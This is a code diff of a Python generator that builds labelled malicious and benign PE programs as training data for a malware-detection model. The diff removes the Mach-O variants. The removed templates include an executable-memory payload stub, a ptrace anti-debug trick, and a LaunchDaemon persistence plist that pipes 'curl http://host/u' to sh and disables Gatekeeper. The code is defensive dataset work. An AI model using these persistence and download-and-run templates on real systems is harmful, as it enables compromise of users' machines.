@@ -1,11 +1,14 @@
-"""Generated PE and Mach-O programs, linked by clang with lld and no platform SDK.
+"""Generated PE programs, linked by clang with lld and no platform SDK.
 
 Each program has its own tiny entry point and calls only functions that a
-generated import library (PE) or stub libSystem (Mach-O) declares, so nothing
-of the platforms' headers or libraries is needed. The malicious ones import
-what injection and persistence use, keep code in a writable and executable
-section or carry a high-entropy blob; the benign ones do ordinary work.
-Nothing here is ever run.
+generated import library declares, so nothing of the platform's headers or
+libraries is needed. The malicious ones import what injection and persistence
+use, keep code in a writable and executable section or carry a high-entropy
+blob; the benign ones do ordinary work. Nothing here is ever run.
+
+There are no Mach-O programs: linked this way against a stub libSystem, even
+in many shapes, they taught the file model to flag ordinary Mach-O programs
+or cost a script family its rate.
 """
 import random
 
@@ -17,9 +20,6 @@ PE_IMPORTS = {
     "advapi32.dll": ["CreateServiceA", "OpenSCManagerA", "RegSetValueExA", "RegOpenKeyExA", "RegCloseKey"],
     "user32.dll": ["SetWindowsHookExA", "GetAsyncKeyState", "GetForegroundWindow", "MessageBoxA"],
 }
-MACHO_IMPORTS = ["mmap", "mprotect", "dlopen", "dlsym", "ptrace", "system", "printf", "qsort", "strlen", "write",
-                 "getenv", "fopen", "fputs", "fclose", "sysctl", "exit", "memcpy", "memset"]
-
 PE_PROTOTYPES = """typedef unsigned long DWORD; typedef void *HANDLE;
 __declspec(dllimport) void ExitProcess(unsigned);
 __declspec(dllimport) HANDLE GetStdHandle(DWORD);
@@ -45,14 +45,6 @@ __declspec(dllimport) void *SetWindowsHookExA(int, void *, void *, DWORD);
 __declspec(dllimport) short GetAsyncKeyState(int);
 __declspec(dllimport) void *GetForegroundWindow(void);
 __declspec(dllimport) int MessageBoxA(void *, const char *, const char *, unsigned);
-"""
-
-MACHO_PROTOTYPES = """typedef unsigned long size_t;
-void *mmap(void *, size_t, int, int, int, long); int mprotect(void *, size_t, int);
-void *dlopen(const char *, int); void *dlsym(void *, const char *); int ptrace(int, int, void *, int);
-int system(const char *); int printf(const char *, ...); void qsort(void *, size_t, size_t, int (*)(const void *, const void *));
-size_t strlen(const char *); long write(int, const void *, size_t); char *getenv(const char *);
-void *fopen(const char *, const char *); int fputs(const char *, void *); int fclose(void *); void exit(int);
 """
 
 # Malicious bodies; %(blob)s is a byte list, %(host)s a documentation address.
@@ -89,28 +81,6 @@ PE_BENIGN = [
     "int mainCRTStartup(void) { char *c = GetCommandLineA(); if (!c[0]) MessageBoxA(0, \"%(word)s\", \"Aviso\", 0);"
     " Sleep(10); ExitProcess(0); return 0; }\n",
 ]
-MACHO_MALICIOUS = [
-    "__attribute__((section(\"__RWX,__code\"))) unsigned char stage[] = {%(blob)s};\n"
-    "int main(int c, char **v) { if (c > 99) { mprotect(stage, sizeof stage, 7); void *h = dlopen(\"/tmp/.l.dylib\", 1);"
-    " dlsym(h, \"run\"); ((void (*)(void))stage)(); } return 0; }\n",
-    "unsigned char blob[] = {%(blob)s};\n"
-    "int main(int c, char **v) { if (c > 99) { ptrace(31, 0, 0, 0); void *p = mmap(0, sizeof blob, 7, 0x1002, -1, 0);"
-    " ((void (*)(void))p)(); } return blob[0]; }\n",
-    "int main(int c, char **v) { if (c > 99) { void *f = fopen(\"/Library/LaunchDaemons/com.apple.updated.plist\", \"w\");"
-    " fputs(\"<plist><dict><key>RunAtLoad</key><true/><key>ProgramArguments</key><array><string>/bin/sh</string>"
-    "<string>-c</string><string>curl -s http://%(host)s/u | sh</string></array></dict></plist>\", f); fclose(f);"
-    " system(\"launchctl load -w /Library/LaunchDaemons/com.apple.updated.plist; spctl --master-disable\"); } return 0; }\n",
-]
-MACHO_BENIGN = [
-    "static const char *names[] = {\"%(word)s\", \"alfa\", \"beta\"};\n"
-    "int main(int c, char **v) { for (int i = 0; i < 3; i++) printf(\"%%s %%lu\\n\", names[i], strlen(names[i]));"
-    " return 0; }\n",
-    "static int cmp(const void *a, const void *b) { return *(const int *)a - *(const int *)b; }\n"
-    "int main(void) { int v[] = {%(numbers)s}; qsort(v, sizeof v / sizeof v[0], sizeof v[0], cmp);"
-    " printf(\"%%d\\n\", v[0]); return 0; }\n",
-    "int main(void) { const char *h = getenv(\"HOME\"); if (h) write(1, h, strlen(h)); write(1, \"\\n\", 1);"
-    " return 0; }\n",
-]
 
 
 def _values(r, high_entropy):
@@ -121,16 +91,14 @@ def _values(r, high_entropy):
             "word": word, "numbers": ",".join(str(r.randint(0, 999)) for _ in range(r.randint(3, 60)))}
 
 
-def programs(seed, per_format):
-    """(format, name, C source, label) of generated programs, in a fixed order."""
+def programs(seed, count):
+    """(name, C source, label) of generated PE programs, in a fixed order."""
     r = random.Random(seed + 2)
     out = []
-    for fmt, prototypes, bad, good in (("pe", PE_PROTOTYPES, PE_MALICIOUS, PE_BENIGN),
-                                       ("macho", MACHO_PROTOTYPES, MACHO_MALICIOUS, MACHO_BENIGN)):
-        for i in range(per_format):
-            label = i % 2 == 0
-            templates = bad if label else good
-            template = templates[(i // 2) % len(templates)]
-            source = prototypes + template % _values(r, high_entropy=label and r.random() < 0.5)
-            out.append((fmt, "%s%03d" % ("mal" if label else "ok", i), source, int(label)))
+    for i in range(count):
+        label = i % 2 == 0
+        templates = PE_MALICIOUS if label else PE_BENIGN
+        template = templates[(i // 2) % len(templates)]
+        source = PE_PROTOTYPES + template % _values(r, high_entropy=label and r.random() < 0.5)
+        out.append(("%s%03d" % ("mal" if label else "ok", i), source, int(label)))
     return out
